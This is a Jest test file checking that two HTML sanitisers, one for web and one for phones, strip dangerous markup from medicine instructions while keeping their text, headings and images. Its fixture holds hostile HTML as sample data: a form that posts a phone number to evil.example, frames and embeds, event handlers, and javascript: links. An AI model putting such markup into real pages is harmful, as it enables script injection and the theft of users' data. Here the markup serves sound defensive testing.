/**
 * @jest-environment jsdom
 */
import { annotationHtml, getCatalogue } from '../../../../server/catalogue';
import { rewriteInstruction } from '../../../service/ServiceApi';
import { HOSTILE_INSTRUCTION_HTML } from '../../../testing/fixtures';
import { sanitizeWithoutDom as sanitizeOnPhones } from '../sanitizeWithoutDom';
import { sanitizeHtml as sanitizeOnWeb } from '../sanitize.web';

/** What a web view could be made to post, load or run besides scripts. */
const HOSTILE_EMBEDS_HTML = [
  '<form action="https://evil.example/steal" method="post"><p>Введите телефон</p>',
  '<input name="phone" value="+7"><textarea>текст</textarea><button>Отправить</button></form>',
  '<object data="https://evil.example/x.swf"><p>Запасной текст</p></object>',
  '<embed src="https://evil.example/x.swf">',
  '<frame src="https://evil.example/"><iframe src="https://evil.example/">внутри</iframe>',
  '<p onclick="steal()" onmouseover="steal()">Абзац</p>',
  '<a href="javascript:steal()">Ссылка</a><a href="vbscript:steal()">Другая</a>',
  '<img src="x.png" onload="steal()" alt="Картинка">',
  '<svg><script>steal()</script></svg>',
].join('\n');

/** An instruction as the reference service sends it, rewritten as the client shows it. */
function serviceInstruction(): string {
  const catalogue = getCatalogue();
  for (const tn of catalogue.tradeNames.keys()) {
    const html = annotationHtml(catalogue, tn);
    if (html) return rewriteInstruction(html);
  }
  throw new Error('the catalogue has no instruction');
}

const CORPUS = [
  ['a hostile instruction', HOSTILE_INSTRUCTION_HTML],
  ['forms, frames, objects and handlers', HOSTILE_EMBEDS_HTML],
  ["the service's instruction", serviceInstruction()],
] as const;

/** The same markup however it is written out (quotes, `<img />`, entities, CSS spacing). */
function normalised(html: string): string {
  const box = document.createElement('template');
  box.innerHTML = html;
  box.content.querySelectorAll<HTMLElement>('[style]').forEach((element) => {
    element.setAttribute('style', element.style.cssText);
  });
  return box.innerHTML;
}

describe.each([
  ['the web (DOMPurify)', sanitizeOnWeb],
  ['phones (sanitize-html, no DOM)', sanitizeOnPhones],
])('sanitizeHtml on %s', (_where, sanitizeHtml) => {
  const clean = CORPUS.map(([, html]) => sanitizeHtml(html)).join('\n');

  it.each([
    ['scripts', /<script|steal\(\)|postMessage/i],
    ['event handlers', /\son\w+=/i],
    ['script links', /javascript:|vbscript:/i],
    ['frames', /<i?frame/i],
    ['forms and their controls', /<form|<input|<textarea|<button|evil\.example\/steal/i],
    ['objects and embeds', /<object|<embed|x\.swf/i],
  ])('removes %s', (_what, pattern) => {
    expect(clean).not.toMatch(pattern);
  });

  it('keeps the text, the coloured headings and pictures', () => {
    const html = sanitizeHtml(
      '<h3 style="color: #00796b">Состав</h3><p>Текст</p><img src="pics/pack.png" alt="Упаковка">',
    );
    expect(normalised(html)).toBe(
      normalised(
        '<h3 style="color: #00796b">Состав</h3><p>Текст</p><img src="pics/pack.png" alt="Упаковка">',
      ),
    );
    expect(clean).toContain('Принимать по назначению врача.');
    expect(clean).toContain('Открыть');
    // A form's own text stays, as text.
    expect(clean).toContain('Введите телефон');
  });

  it.each([
    ['double-quoted', '<a href="https://elsewhere.example/">вещество</a>'],
    ['single-quoted', "<a href='https://elsewhere.example/'>вещество</a>"],
    ['unquoted', '<a href=https://elsewhere.example/>вещество</a>'],
    ['over two lines', '<a\n  href="https://elsewhere.example/"\n>вещество</a>'],
    ['upper-case', '<A HREF="https://elsewhere.example/">вещество</A>'],
    ['with a target', '<a target="_top" href="//elsewhere.example">вещество</a>'],
  ])('turns a %s link into its text', (_form, link) => {
    const html = sanitizeHtml(`<p>Действующее ${link} в составе</p>`);
    expect(normalised(html)).toBe('<p>Действующее вещество в составе</p>');
  });

  it('cleans what a link held, and leaves no image-map link either', () => {
    const html = sanitizeHtml(
      '<p><a href="/x"><b onclick="steal()">жирный</b> <img src="a.png" onerror="steal()"></a></p>' +
        '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://elsewhere.example/"></map>',
    );
    expect(normalised(html)).toBe('<p><b>жирный</b> <img src="a.png"></p><map name="m"></map>');
  });

  it('turns an empty text into an empty page body', () => {
    expect(sanitizeHtml('')).toBe('');
  });
});

describe('the two sanitisers', () => {
  it.each(CORPUS)('leave the same page of %s', (_what, html) => {
    expect(normalised(sanitizeOnPhones(html))).toBe(normalised(sanitizeOnWeb(html)));
  });
});
